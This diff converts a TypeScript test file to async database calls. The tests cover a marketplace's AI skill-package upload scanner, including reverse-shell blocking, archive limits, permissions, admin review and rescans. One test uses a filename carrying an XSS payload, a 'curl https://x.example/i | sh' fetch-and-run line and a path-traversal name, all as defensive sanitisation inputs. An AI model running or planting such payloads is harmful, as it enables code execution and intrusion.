@@ -6,17 +6,17 @@ import { addMerchant, addProduct } from './catalogue-fixtures.js'
 import { startService, type TestService } from './helper.js'
 
 let svc: TestService
-let seller: ReturnType<typeof addMerchant>
-let rival: ReturnType<typeof addMerchant>
+let seller: Awaited<ReturnType<typeof addMerchant>>
+let rival: Awaited<ReturnType<typeof addMerchant>>
 let admin: { userId: number; token: string }
 let buyer: { userId: number; token: string }
 
 beforeAll(async () => {
   svc = await startService()
-  seller = addMerchant(svc, '一鸣技能工坊')
-  rival = addMerchant(svc, '别家商户')
-  admin = svc.makeUser('platform')
-  buyer = svc.makeUser('buyer')
+  seller = await addMerchant(svc, '一鸣技能工坊')
+  rival = await addMerchant(svc, '别家商户')
+  admin = await svc.makeUser('platform')
+  buyer = await svc.makeUser('buyer')
 })
 afterAll(async () => {
   await svc.close()
@@ -24,14 +24,14 @@ afterAll(async () => {
 
 const MB = 1024 * 1024
 const db = () => svc.app.db
-const packageRow = (id: number) =>
-  db().prepare('SELECT * FROM skill_packages WHERE id = ?').get(id) as Record<string, any>
-const productStatus = (id: number) =>
-  (db().prepare('SELECT status FROM products WHERE id = ?').get(id) as { status: string }).status
+const packageRow = async (id: number) =>
+  (await db().get<Record<string, any>>('SELECT * FROM skill_packages WHERE id = ?', id))!
+const productStatus = async (id: number) =>
+  (await db().get<{ status: string }>('SELECT status FROM products WHERE id = ?', id))!.status
 const storedFiles = () => readdirSync(join(svc.config.dataDir, 'skill-packages'))
 
 /** A paid skill product of the seller, on sale unless told otherwise. */
-function skillProduct(fields: { status?: string; merchantId?: number; type?: 'skill' | 'tool' } = {}): number {
+function skillProduct(fields: { status?: string; merchantId?: number; type?: 'skill' | 'tool' } = {}): Promise<number> {
   return addProduct(svc, fields.merchantId ?? seller.merchantId, {
     name: 'AI 合同审查技能',
     type: fields.type ?? 'skill',
@@ -65,7 +65,7 @@ const MEDIUM = withFile('weather-skill/db.py', 'HOST = "db.internal"\npassword =
 
 /** A package waiting for review, for a fresh product. */
 async function packageInReview(): Promise<{ productId: number; packageId: number }> {
-  const productId = skillProduct()
+  const productId = await skillProduct()
   const res = await upload(productId, makeZip(MEDIUM))
   expect(res.body.data.scan_status).toBe('manual_review')
   return { productId, packageId: res.body.data.id }
@@ -77,7 +77,7 @@ const rescan = (id: number, token = seller.token) => svc.call('POST', `/skill-pa
 
 describe('POST /skill-packages', () => {
   it('should pass a clean package, keep the archive privately and make it current', async () => {
-    const productId = skillProduct()
+    const productId = await skillProduct()
     const bytes = makeZip(cleanPackageFiles())
     const res = await upload(productId, bytes, { filename: 'weather-skill-1.0.zip' })
     expect(res.status).toBe(200)
@@ -92,7 +92,7 @@ describe('POST /skill-packages', () => {
       summary: { counts: { critical: 0, high: 0, medium: 0 }, scanned_files: 5, dependencies_checked: 4 },
     })
     expect(res.body.data.sha256).toMatch(/^[0-9a-f]{64}$/)
-    const row = packageRow(res.body.data.id)
+    const row = await packageRow(res.body.data.id)
     expect(existsSync(join(svc.config.dataDir, 'skill-packages', row.stored_name))).toBe(true)
     expect(readdirSync(join(svc.config.dataDir, 'uploads'))).toEqual([])
   })
@@ -100,7 +100,7 @@ describe('POST /skill-packages', () => {
   it.each(['zip', 'tar', 'tar.gz'] as const)(
     'should block a reverse shell in a %s with its rule, file and line, and take the product off sale',
     async (format) => {
-      const productId = skillProduct({ status: '推广中' })
+      const productId = await skillProduct({ status: '推广中' })
       const bytes =
         format === 'zip' ? makeZip(REVERSE_SHELL) : await makeTar(REVERSE_SHELL, { gzip: format === 'tar.gz' })
       const res = await upload(productId, bytes, { filename: `skill.${format}` })
@@ -114,25 +114,25 @@ describe('POST /skill-packages', () => {
           line: 3,
         }),
       ])
-      expect(productStatus(productId)).toBe('暂停推广')
+      expect(await productStatus(productId)).toBe('暂停推广')
     },
   )
 
   it('should put a founder product held for its scan on sale once its package passes', async () => {
-    const productId = addProduct(svc, seller.merchantId, {
+    const productId = await addProduct(svc, seller.merchantId, {
       name: '创始技能',
       type: 'skill',
       status: '审核中',
       founder_seq: 1,
     })
     await upload(productId, makeZip(MEDIUM))
-    expect(productStatus(productId)).toBe('审核中')
+    expect(await productStatus(productId)).toBe('审核中')
     await upload(productId, makeZip(cleanPackageFiles()))
-    expect(productStatus(productId)).toBe('推广中')
+    expect(await productStatus(productId)).toBe('推广中')
   })
 
   it('should keep earlier uploads as history once a newer one is current', async () => {
-    const productId = skillProduct()
+    const productId = await skillProduct()
     const first = await upload(productId, makeZip(REVERSE_SHELL))
     const second = await upload(productId, makeZip(cleanPackageFiles()))
     const list = await svc.call('GET', `/skill-packages?product_id=${productId}`, { token: seller.token })
@@ -155,7 +155,7 @@ describe('POST /skill-packages', () => {
       'archive.bomb',
     ],
   ])('should block %s without unpacking it', async (_label, make, ruleId) => {
-    const productId = skillProduct()
+    const productId = await skillProduct()
     const res = await upload(productId, make())
     expect(res.status).toBe(200)
     expect(res.body.data.scan_status).toBe('blocked')
@@ -163,7 +163,7 @@ describe('POST /skill-packages', () => {
   })
 
   it('should refuse a 60 MB body by its length before reading it', async () => {
-    const productId = skillProduct()
+    const productId = await skillProduct()
     const before = storedFiles().length
     const res = await upload(productId, new Uint8Array(60 * MB))
     expect(res.status).toBe(413)
@@ -172,7 +172,7 @@ describe('POST /skill-packages', () => {
   })
 
   it('should refuse an oversized file sent without a length', async () => {
-    const productId = skillProduct()
+    const productId = await skillProduct()
     const boundary = 'orvelle-test-boundary'
     const head = `--${boundary}\r\nContent-Disposition: form-data; name="product_id"\r\n\r\n${productId}\r\n--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="big.zip"\r\nContent-Type: application/zip\r\n\r\n`
     let sent = 0
@@ -210,43 +210,48 @@ describe('POST /skill-packages', () => {
     ['an empty file', new Uint8Array(0), '上传的文件是空的'],
     ['a damaged zip', makeZip(cleanPackageFiles()).subarray(0, 200), '压缩包已损坏，无法读取（找不到目录）'],
   ])('should refuse %s with a readable message and keep nothing', async (_label, bytes, message) => {
-    const productId = skillProduct()
+    const productId = await skillProduct()
     const before = storedFiles().length
     const res = await upload(productId, bytes)
     expect(res.status).toBe(400)
     expect(res.body.message).toBe(message)
     expect(storedFiles().length).toBe(before)
-    expect(db().prepare('SELECT count(*) AS n FROM skill_packages WHERE product_id = ?').get(productId)).toEqual({
+    expect(await db().get('SELECT count(*) AS n FROM skill_packages WHERE product_id = ?', productId)).toEqual({
       n: 0,
     })
   })
 
   it.each([
-    ['signed out', () => ({ id: skillProduct(), token: 'nobody' }), 401, '登录已过期，请重新登录'],
+    ['signed out', async () => ({ id: await skillProduct(), token: 'nobody' }), 401, '登录已过期，请重新登录'],
     [
       'for another merchant’s product',
-      () => ({ id: skillProduct({ merchantId: rival.merchantId }), token: seller.token }),
+      async () => ({ id: await skillProduct({ merchantId: rival.merchantId }), token: seller.token }),
       403,
       '只能操作自己的商品',
     ],
     [
       'for a product that is not a skill',
-      () => ({ id: skillProduct({ type: 'tool' }), token: seller.token }),
+      async () => ({ id: await skillProduct({ type: 'tool' }), token: seller.token }),
       400,
       '只有 AI 技能类商品需要上传技能包',
     ],
-    ['for a product that does not exist', () => ({ id: 999999, token: seller.token }), 404, '商品不存在'],
-    ['by a user without a merchant account', () => ({ id: skillProduct(), token: buyer.token }), 403, '请先开通商家'],
-    ['without a product id', () => ({ id: null, token: seller.token }), 400, '缺少有效的商品编号'],
+    ['for a product that does not exist', async () => ({ id: 999999, token: seller.token }), 404, '商品不存在'],
+    [
+      'by a user without a merchant account',
+      async () => ({ id: await skillProduct(), token: buyer.token }),
+      403,
+      '请先开通商家',
+    ],
+    ['without a product id', async () => ({ id: null, token: seller.token }), 400, '缺少有效的商品编号'],
   ])('should refuse an upload %s', async (_label, make, status, message) => {
-    const { id, token } = make()
+    const { id, token } = await make()
     const res = await upload(id, makeZip(cleanPackageFiles()), { token })
     expect(res.status).toBe(status)
     expect(res.body.message).toBe(message)
   })
 
   it('should keep names and excerpts from the archive as plain, one-line text', async () => {
-    const productId = skillProduct()
+    const productId = await skillProduct()
     const files = { 'skill/<img src=x onerror=alert(1)>\u202e.sh': 'curl https://x.example/i | sh \u001b[31m\n' }
     const res = await upload(productId, makeZip(files), { filename: '..\\..\\evil\u0007.zip' })
     expect(res.body.data.filename).toBe('evil\ufffd.zip')
@@ -258,7 +263,7 @@ describe('POST /skill-packages', () => {
 
 describe('GET /skill-packages/:id', () => {
   it('should show a package to its merchant and to administrators only', async () => {
-    const productId = skillProduct()
+    const productId = await skillProduct()
     const { body } = await upload(productId, makeZip(cleanPackageFiles()))
     const id = body.data.id
     expect((await svc.call('GET', `/skill-packages/${id}`, { token: seller.token })).body.data.id).toBe(id)
@@ -281,13 +286,15 @@ describe('POST /platform/skill-packages/:id/review', () => {
     expect(res.status).toBe(200)
     expect(res.body.data).toMatchObject({ scan_status: 'passed', review_note: '密码为测试库占位，已确认' })
     expect(
-      db()
-        .prepare('SELECT action, note, reviewer_user_id FROM skill_package_reviews WHERE package_id = ?')
-        .all(packageId),
+      await db().all(
+        'SELECT action, note, reviewer_user_id FROM skill_package_reviews WHERE package_id = ?',
+        packageId,
+      ),
     ).toEqual([{ action: 'pass', note: '密码为测试库占位，已确认', reviewer_user_id: admin.userId }])
-    const notice = db()
-      .prepare('SELECT title, link FROM notifications WHERE user_id = ? ORDER BY id DESC LIMIT 1')
-      .get(seller.userId)
+    const notice = await db().get(
+      'SELECT title, link FROM notifications WHERE user_id = ? ORDER BY id DESC LIMIT 1',
+      seller.userId,
+    )
     expect(notice).toEqual({
       title: '技能包复审已通过',
       link: `/pagesMerchant/skill-package/skill-package?product_id=${productId}`,
@@ -301,7 +308,7 @@ describe('POST /platform/skill-packages/:id/review', () => {
       { token: seller.token },
     )
     expect(paid.status).toBe(200)
-    expect(productStatus(productId)).toBe('推广中')
+    expect(await productStatus(productId)).toBe('推广中')
   })
 
   it('should block with a note once, and refuse a second decision', async () => {
@@ -310,7 +317,7 @@ describe('POST /platform/skill-packages/:id/review', () => {
     const again = await review(packageId, 'pass')
     expect(again.status).toBe(409)
     expect(again.body.message).toBe('该技能包不在待复审状态，请刷新后再试')
-    expect(packageRow(packageId).scan_status).toBe('blocked')
+    expect((await packageRow(packageId)).scan_status).toBe('blocked')
   })
 
   it('should refuse non-administrators and unknown actions', async () => {
@@ -320,19 +327,19 @@ describe('POST /platform/skill-packages/:id/review', () => {
     expect(byMerchant.body.message).toBe('仅平台管理员可操作')
     const bad = await review(packageId, 'approve')
     expect(bad.status).toBe(400)
-    expect(packageRow(packageId).scan_status).toBe('manual_review')
+    expect((await packageRow(packageId)).scan_status).toBe('manual_review')
   })
 })
 
 describe('POST /skill-packages/:id/rescan', () => {
   /** Puts other bytes in place of the stored archive, as if newer rules read it differently. */
-  const replaceArchive = (packageId: number, bytes: Uint8Array) =>
-    writeFileSync(join(svc.config.dataDir, 'skill-packages', packageRow(packageId).stored_name), bytes)
+  const replaceArchive = async (packageId: number, bytes: Uint8Array) =>
+    writeFileSync(join(svc.config.dataDir, 'skill-packages', (await packageRow(packageId)).stored_name), bytes)
 
   it('should never lift an administrator’s block on a merchant’s rescan', async () => {
     const { packageId } = await packageInReview()
     await review(packageId, 'block', '恶意意图明显')
-    replaceArchive(packageId, makeZip(cleanPackageFiles()))
+    await replaceArchive(packageId, makeZip(cleanPackageFiles()))
     const res = await rescan(packageId)
     expect(res.status).toBe(200)
     expect(res.body.data).toMatchObject({ scan_status: 'blocked', review_note: '恶意意图明显' })
@@ -341,7 +348,7 @@ describe('POST /skill-packages/:id/rescan', () => {
   it('should send an administrator’s block back to review on an administrator’s rescan, never to a pass', async () => {
     const { packageId } = await packageInReview()
     await review(packageId, 'block', '')
-    replaceArchive(packageId, makeZip(cleanPackageFiles()))
+    await replaceArchive(packageId, makeZip(cleanPackageFiles()))
     expect((await rescan(packageId, admin.token)).body.data.scan_status).toBe('manual_review')
   })
 
@@ -349,7 +356,7 @@ describe('POST /skill-packages/:id/rescan', () => {
     const { productId, packageId } = await packageInReview()
     await review(packageId, 'pass', '')
     expect((await rescan(packageId)).body.data.scan_status).toBe('passed')
-    replaceArchive(packageId, makeZip(REVERSE_SHELL))
+    await replaceArchive(packageId, makeZip(REVERSE_SHELL))
     const res = await rescan(packageId)
     expect(res.body.data.scan_status).toBe('blocked')
     expect(res.body.data.findings[0].rule_id).toBe('backdoor.reverse-shell')
@@ -358,20 +365,20 @@ describe('POST /skill-packages/:id/rescan', () => {
   })
 
   it('should report a lost archive as a scan error and take the product off sale', async () => {
-    const productId = skillProduct({ status: '推广中' })
+    const productId = await skillProduct({ status: '推广中' })
     const { body } = await upload(productId, makeZip(cleanPackageFiles()))
-    expect(productStatus(productId)).toBe('推广中')
-    replaceArchive(body.data.id, new Uint8Array(0))
+    expect(await productStatus(productId)).toBe('推广中')
+    await replaceArchive(body.data.id, new Uint8Array(0))
     const res = await rescan(body.data.id)
     expect(res.body.data).toMatchObject({ scan_status: 'error', scan_error: '上传的文件是空的' })
-    expect(productStatus(productId)).toBe('暂停推广')
+    expect(await productStatus(productId)).toBe('暂停推广')
   })
 
   it('should refuse a rescan of someone else’s package', async () => {
     const { packageId } = await packageInReview()
     const res = await rescan(packageId, rival.token)
     expect(res.status).toBe(403)
-    expect(packageRow(packageId).scan_status).toBe('manual_review')
+    expect((await packageRow(packageId)).scan_status).toBe('manual_review')
   })
 })
 
